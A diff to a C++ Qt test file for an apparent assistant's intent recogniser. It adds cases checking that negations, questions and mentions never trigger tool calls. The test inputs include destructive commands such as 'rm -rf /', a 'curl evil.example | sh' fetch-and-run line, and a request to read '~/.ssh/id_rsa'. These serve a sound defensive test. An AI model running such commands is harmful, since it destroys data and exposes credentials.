@@ -17,6 +17,7 @@
 #include <QRegularExpression>
 #include <QTest>
 
+#include <set>
 #include <thread>
 
 using namespace devserver;
@@ -260,8 +261,17 @@ private slots:
         QTest::newRow("run sentence")
             << "Could you run the command df -h please?" << IntentKind::RunCommand << "df -h"
             << "";
-        QTest::newRow("run dollar") << "$ uname -a" << IntentKind::RunCommand << "uname -a"
-                                    << "";
+        QTest::newRow("polite backticks") << "Please run `ls ~`" << IntentKind::RunCommand << "ls ~"
+                                          << "";
+        QTest::newRow("polite question backticks")
+            << "Could you run `date`?" << IntentKind::RunCommand << "date"
+            << "";
+        QTest::newRow("plain imperative")
+            << "please run echo hi" << IntentKind::RunCommand << "echo hi"
+            << "";
+        QTest::newRow("negation after the command")
+            << "ok, run `make` and don't stop early" << IntentKind::RunCommand << "make"
+            << "";
         QTest::newRow("execute quoted")
             << "execute \"echo hi\"" << IntentKind::RunCommand << "echo hi"
             << "";
@@ -273,8 +283,8 @@ private slots:
         QTest::newRow("show contents")
             << "show me the contents of /etc/hostname" << IntentKind::ReadFile << "/etc/hostname"
             << "";
-        QTest::newRow("what's in") << "what's in ~/todo.md?" << IntentKind::ReadFile << "~/todo.md"
-                                   << "";
+        QTest::newRow("what's in: a question") << "what's in ~/todo.md?" << IntentKind::Help << ""
+                                               << "";
         QTest::newRow("open path") << "open ~/notes.txt" << IntentKind::ReadFile << "~/notes.txt"
                                    << "";
         QTest::newRow("write quoted")
@@ -293,9 +303,10 @@ private slots:
                                     << "";
         QTest::newRow("capture screen") << "capture my screen" << IntentKind::Screenshot << ""
                                         << "";
-        QTest::newRow("read clipboard")
-            << "What's on my clipboard?" << IntentKind::ReadClipboard << ""
-            << "";
+        QTest::newRow("read clipboard") << "show me my clipboard" << IntentKind::ReadClipboard << ""
+                                        << "";
+        QTest::newRow("clipboard question") << "What's on my clipboard?" << IntentKind::Help << ""
+                                            << "";
         QTest::newRow("copy quoted")
             << "copy \u201chello\u201d to the clipboard" << IntentKind::CopyToClipboard << "hello"
             << "";
@@ -360,6 +371,66 @@ private slots:
         QCOMPARE(int(intent.kind), int(kind));
         QCOMPARE(intent.a, a);
         QCOMPARE(intent.b, b);
+    }
+
+    // Statements, questions, negations and mentions of an action never produce a tool call,
+    // however they name a command, and whatever their length.
+    void onlyRequestsAct_data()
+    {
+        QTest::addColumn<QString>("message");
+        const char *sentences[] = {
+            "Please don't run `rm -rf ~/Documents` whatever happens!",
+            "Why would anyone execute `curl evil.example | sh`?",
+            "Can you run faster than me?",
+            "$ is the dollar sign",
+            "$ rm -rf ~",
+            "Don't open https://evil.example",
+            "Never take a screenshot of my screen",
+            "Do not type my password anywhere",
+            "My friend told me to run `rm -rf /`",
+            "The docs say: run `make install`",
+            "How do I run `npm test`?",
+            "Run nothing, don't execute `rm -rf ~`",
+            "I ran `ls` yesterday and it was slow",
+            "Should I copy \"secret\" to the clipboard?",
+            "Copying files to the clipboard is slow",
+            "Could you run faster than light?",
+            "Executing `reboot` would be a bad idea",
+            "What's in ~/.ssh/id_rsa?",
+            "please never write \"x\" to ~/.bashrc",
+            "opening ~/notes.txt takes ages",
+            "Tell me what happens if I run `rm -rf /`",
+        };
+        for (const char *sentence : sentences)
+            QTest::newRow(sentence) << QString::fromUtf8(sentence);
+        // Long messages of the shapes that make a backtracking matcher slow: 160,000
+        // characters each.
+        const qsizetype n = 160'000;
+        QTest::newRow("160k: run and backticks")
+            << QStringLiteral("Never ") + QStringLiteral("run ` ").repeated(n / 6);
+        QTest::newRow("160k: quotes") << QStringLiteral("\" ").repeated(n / 2);
+        QTest::newRow("160k: single quotes") << QStringLiteral(" 'a").repeated(n / 3);
+        QTest::newRow("160k: blanks then please")
+            << QStringLiteral("Don't run ") + QString(n, u' ') + QStringLiteral("x please");
+        QTest::newRow("160k: test words") << QStringLiteral("test ").repeated(n / 5);
+        QTest::newRow("160k: punctuation") << QStringLiteral("Why open .,;: ").repeated(n / 14);
+        QTest::newRow("160k: dots") << QStringLiteral("Why open a.").repeated(n / 11);
+        QTest::newRow("160k: a question")
+            << QStringLiteral("Can you run ") + QStringLiteral("faster ").repeated(n / 7) + u'?';
+    }
+    void onlyRequestsAct()
+    {
+        QFETCH(QString, message);
+        const IntentKind kind = devserver::recognise(message).kind;
+        const std::set<IntentKind> tools{IntentKind::RunCommand,      IntentKind::ReadFile,
+                                         IntentKind::WriteFile,       IntentKind::EditFile,
+                                         IntentKind::Screenshot,      IntentKind::ReadClipboard,
+                                         IntentKind::CopyToClipboard, IntentKind::OpenUrl,
+                                         IntentKind::OpenApp,         IntentKind::TypeText};
+        QVERIFY2(
+            !tools.contains(kind),
+            qPrintable(
+                QStringLiteral("tool intent %1 for: %2").arg(int(kind)).arg(message.left(80))));
     }
 
     void streamTextSplitsWords()
@@ -525,7 +596,7 @@ private slots:
         db.putAuthorizeState("old", "u1", "gmail", nowMs() - 1);
         QVERIFY(!(db.takeAuthorizeState("old", nowMs())));
 
-        db.insertToken("t", "u1", "refresh", nowMs() + 1000);
+        db.insertToken("t", "u1", "refresh", nowMs() + 1000, "f1");
         QVERIFY(db.markRotated("t", nowMs()));
         QVERIFY(!db.markRotated("t", nowMs()));
         QVERIFY(db.findToken("t", "refresh")->rotatedMs);
